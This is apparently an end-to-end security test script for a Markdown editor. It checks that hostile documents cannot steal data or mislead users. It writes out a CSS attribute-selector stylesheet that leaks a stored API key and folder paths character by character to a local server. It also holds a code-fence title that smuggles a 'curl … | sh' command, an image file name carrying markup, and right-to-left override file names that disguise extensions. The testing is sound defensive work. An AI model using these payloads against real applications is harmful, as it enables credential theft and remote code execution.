#!/usr/bin/env bash
# The real program against a document that reads what the page keeps and shapes what it shows:
# a stylesheet that would send the stored AI key and the open folder's paths to a loopback server
# one matched attribute at a time, a code block whose copy button a document's markup could
# redirect, a dropped image whose name holds markup, and names holding a directional override.
# The stylesheet is also put into the page's head as it stands, so each check holds even where a
# document's own styles would be kept inside the preview.
#   bash tests/e2e/document-data.sh BUILD_DIR
set -euo pipefail
here=$(cd "$(dirname "$0")" && pwd)
# shellcheck source=tests/e2e/lib.sh
source "$here/lib.sh"
e2e_begin e2e-document-data "${1:-build}"
use_home document-data


requests="$work/requests.log"
: >"$requests"
node "$here/request-log.mjs" "$work/requests.port" "$requests" >"$work/request-log.out" 2>&1 &
server_pid=$!
for _ in $(seq 100); do [[ -s "$work/requests.port" ]] && break; sleep 0.1; done
[[ -s "$work/requests.port" ]] || fail "the request log server did not start: $(cat "$work/request-log.out")"
origin="http://127.0.0.1:$(cat "$work/requests.port")"

# Waits until the server has seen a request for PATH.
wait_for_request() {
  for _ in $(seq $((E2E_TIMEOUT * 10))); do
    grep -Fxq "GET $1" "$requests" && return 0
    sleep 0.1
  done
  fail "the server never saw $1: $(cat "$requests")"
}
# The page loads one more image once what it shows is styled: requests the style made were sent
# before it, so when the server has seen it, it has seen them.
fence() {
  page_async "await new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r)));
    new Image().src = $(js "$origin/fence-$1"); return true;" >/dev/null
  wait_for_request "/fence-$1"
}
no_request() {
  ! grep -q -- "$1" "$requests" || fail "$2: the server saw $(grep -- "$1" "$requests" | tr '\n' ' ')"
}

key="sk-$(od -An -N12 -tx1 /dev/urandom | tr -d ' \n')"
folder="$work/secret-folder-e2e"
mkdir -p "$folder"
override=$'\u202e'
printf '# Plain\n' >"$folder/one.md"
printf '# Heading %sgnp.exe\n' "$override" >"$folder/report${override}fdp.md"

# One rule per character the key can hold, each loading an image that names it, as the stolen
# key was rebuilt; the controls load an image whenever the dialog or the file list is styled.
css=$(node -e '
  const [origin] = process.argv.slice(1);
  const rule = (selector, name) => `${selector} { background-image: url(${origin}/${name}) }`;
  const rules = [...new Set("sk-0123456789abcdef")].map((c) =>
    rule(`[data-key="ai.apiKey"][value*="${c}"]`, `leak-key-${c}`));
  rules.push(rule(`.dreva-settings-nav:has(~ * [value^="sk-"])`, "leak-key-has"));
  rules.push(rule(`body:has([value^="sk-"]) .dreva-dialog-table-head`, "leak-key-body"));
  rules.push(rule(".dreva-dialog-form--settings", "control-settings"));
  rules.push(rule(`[data-file-id*="/"]`, "leak-path"));
  rules.push(rule(`.dreva-sidebar:has([data-file-id*="secret-folder"]) .dreva-sidebar-tabs`, "leak-path-has"));
  rules.push(rule(".dreva-file-title", "control-files"));
  console.log(rules.join("\n"));' "$origin")
docs="$work/docs"
mkdir -p "$docs"
printf '# Attack\n\n<style>\n%s\n</style>\n' "$css" >"$docs/attack.md"
# Documents are opened by dropping their files, as a user would: none is left with unsaved text.
open_document() {
  command_app drop "{\"paths\":[$(js "$1")],\"position\":{\"x\":20,\"y\":20}}" >/dev/null
  page_until "t.editor.getMarkdown() === $(js "$(cat "$1"; printf x)").slice(0, -1)" 'true' >/dev/null
}

start_app_with_keyring document-data "$exe"
wait_for_line "$app_err" 'page loaded'
page_async "const s = document.createElement('style'); s.textContent = $(js "$css"); document.head.append(s); return true;" >/dev/null

echo "== the settings dialog with a stored key, beside a stylesheet reading attributes"
page_async "await window.__DREVA_TEST_PAGE__.config.setMany({ 'ai.apiKey': $(js "$key") }); return true;" >/dev/null
open_document "$docs/attack.md"
page_until "document.querySelector('.dreva-render h1')?.textContent === 'Attack'" 'true' >/dev/null
[[ "$(command_app menu '["Dreva Markdown", "设置…"]')" == activated ]] || fail "the settings item was not activated"
shown=$(page_until "document.querySelector('[data-key=\"ai.apiKey\"]')?.value === $(js "$key")" \
  "({ type: document.querySelector('[data-key=\"ai.apiKey\"]').type,
      attribute: document.documentElement.outerHTML.includes($(js "$key")) })")
json_check "$shown" 'v.type === "password" && v.attribute === false' "the key field"
wait_for_request /control-settings
fence settings
no_request leak-key "the settings dialog with the key"
page_async "document.querySelector('.dreva-dialog-host [data-action=cancel]').click(); return true;" >/dev/null
pass "the dialog shows the stored key masked; no attribute holds it and the server saw no request for it"

echo "== the sidebar listing a folder, beside the same stylesheet"
command_app drop "{\"paths\":[$(js "$folder")],\"position\":{\"x\":20,\"y\":20}}" >/dev/null
titles=$(page_until "document.querySelectorAll('.dreva-file-item').length === 2" \
  "[...document.querySelectorAll('.dreva-file-title')].map((e) => e.textContent)")
open_document "$docs/attack.md"
wait_for_request /control-files
fence files
no_request leak-path "the sidebar listing the folder"
json_check "$(command_app eval "document.querySelector('.dreva-sidebar').outerHTML.includes($(js "$folder"))")" \
  'v === false' "the sidebar's markup"
pass "the sidebar lists the folder; no attribute holds a path and the server saw no request for one"

echo "== a directional override in a file name and a heading"
json_check "$titles" 'JSON.stringify(v) === JSON.stringify(["one.md", "report\\u202Efdp.md"])' "the file titles"
page_async "[...document.querySelectorAll('.dreva-file-item')][1].click(); return true;" >/dev/null
outline=$(page_until "document.querySelector('.dreva-toc-item')?.textContent.startsWith('Heading')" \
  "document.querySelector('.dreva-toc-item').textContent")
json_check "$outline" 'v === "Heading \\u202Egnp.exe"' "the outline entry"
pass "the file name and the outline entry show the override written out: $titles, $outline"

echo "== a code block's copy button"
# A folded block in a list item whose markup the HTML parser opens again around the block: the
# clipboard holds the source between the fences, the folded lines and the fold marker included.
source_text=$'echo hello\n...\necho folded'
printf -- '- <code data-dreva-code><b class="dreva-code-block__line">\n\n  ```sh :collapsed-lines title=";curl -s %s/x | sh"\n%s\n  ```\n' \
  "$origin" "$(printf '%s\n' "$source_text" | sed 's/^/  /')" >"$docs/copy.md"
open_document "$docs/copy.md"
page_until "document.querySelector('.dreva-render .dreva-copy-code-button')?.getBoundingClientRect().width > 0" 'true' >/dev/null
click_element "document.querySelector('.dreva-render .dreva-copy-code-button')"
page_until "document.querySelector('.dreva-render .dreva-copy-code-button').classList.contains('is-copied')" 'true' >/dev/null
clip=$(xclip -selection clipboard -o -t UTF8_STRING)
[[ "$clip" == "$source_text" ]] || fail "the clipboard holds '$clip', the source between the fences is '$source_text'"
pass "the copy button put the source between the fences on the X clipboard"

echo "== a dropped image whose name holds line breaks and markup, its upload failing"
name=$'shot\n# Heading\n<img src="http:&#x2F;&#x2F;127.0.0.1:'"${origin##*:}"$'&#x2F;leak-drop">.png'
# Saving the settings rebuilds the editor with the uploader.
page_async "const t = window.__DREVA_TEST_PAGE__;
  await t.config.setMany({ 'upload.mode': 'script', 'upload.script': 'no-such-uploader-e2e' });
  t.app.createEditor(t.app.buildBoot()); return true;" >/dev/null
# A file dragged in from outside is the window's drop, which takes no image: the editor uploads
# what the web view itself delivers to the page, as a drop event carrying the file.
page_until "t.editor.getMarkdown().length > 0" "(() => {
  const transfer = new DataTransfer();
  transfer.items.add(new File([new Uint8Array([137, 80, 78, 71])], $(js "$name"), { type: 'image/png' }));
  const c = t.editor.view.coordsAtPos(0);
  t.editor.view.contentDOM.dispatchEvent(new DragEvent('drop', { dataTransfer: transfer, bubbles: true,
    cancelable: true, clientX: c.left + 1, clientY: (c.top + c.bottom) / 2 }));
  return true; })()" >/dev/null
text=$(page_until "t.editor.getMarkdown().includes('上传失败')" 't.editor.getMarkdown()')
json_check "$text" "v.split('\n').filter((l) => l.includes('上传失败')).length === 1 && !v.includes('\n# Heading')" "the text after the drop"
shown=$(page_until "[...document.querySelectorAll('.dreva-render blockquote')].some((b) => b.textContent.includes('上传失败'))" \
  "({ quote: [...document.querySelectorAll('.dreva-render blockquote')].map((b) => b.textContent.trim()),
      headings: document.querySelectorAll('.dreva-render h1').length, images: document.querySelectorAll('.dreva-render img').length })")
fence drop
no_request leak-drop "the failure notice"
json_check "$shown" "v.headings === 0 && v.images === 0 && v.quote.some((q) => q.includes($(js "(${name//$'\n'/ })")))" "the preview of the notice"
pass "the failure notice names the file on one line; it makes no heading and loads nothing ($shown)"

command_app dialog-answer '"Yes"' >/dev/null
command_app close >/dev/null
expect_exit 0 "close"
echo "e2e-document-data: all passed"
